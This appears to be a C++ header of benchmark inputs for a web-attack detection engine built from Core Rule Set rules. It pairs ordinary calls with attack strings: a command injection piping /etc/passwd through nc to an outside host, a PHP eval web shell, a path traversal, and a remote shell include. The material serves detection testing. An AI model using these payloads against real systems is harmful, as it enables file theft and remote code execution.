// The calls the detection benchmarks make on the pack zarn-crs converts from the Core Rule
// Set (packer/crs/crs_convert.h): a label, the hooked function and its parameters.
#pragma once

#include <string>
#include <vector>

#include "crs_convert.h"

namespace crs {

struct BenchCall {
    const char *name;
    const char *function;
    std::vector<std::string> params;
};
inline const BenchCall kBenchCalls[] = {
    {"system, ordinary",
     "system",
     {"convert /var/www/site/wp-content/uploads/2026/12/photo.png -resize 200x200 /tmp/t.png"}},
    {"system, attack", "system", {"ping -c 1 127.0.0.1; cat /etc/passwd | nc 198.51.100.7 4444"}},
    {"eval, ordinary", "eval", {"return array('title' => 'Hello world', 'count' => 3);"}},
    {"eval, attack", "eval", {"@system($_GET['c']); echo base64_decode('cGhwaW5mbygpOw==');"}},
    {"include, ordinary", "include", {"/var/www/site/wp-content/themes/twentytwentysix/functions.php"}},
    {"include, attack", "include", {"../../../../../../etc/passwd"}},
    {"include, remote", "include", {"http://198.51.100.7/shell.txt?"}},
};
constexpr int kBenchCallCount = sizeof kBenchCalls / sizeof kBenchCalls[0];

}  // namespace crs
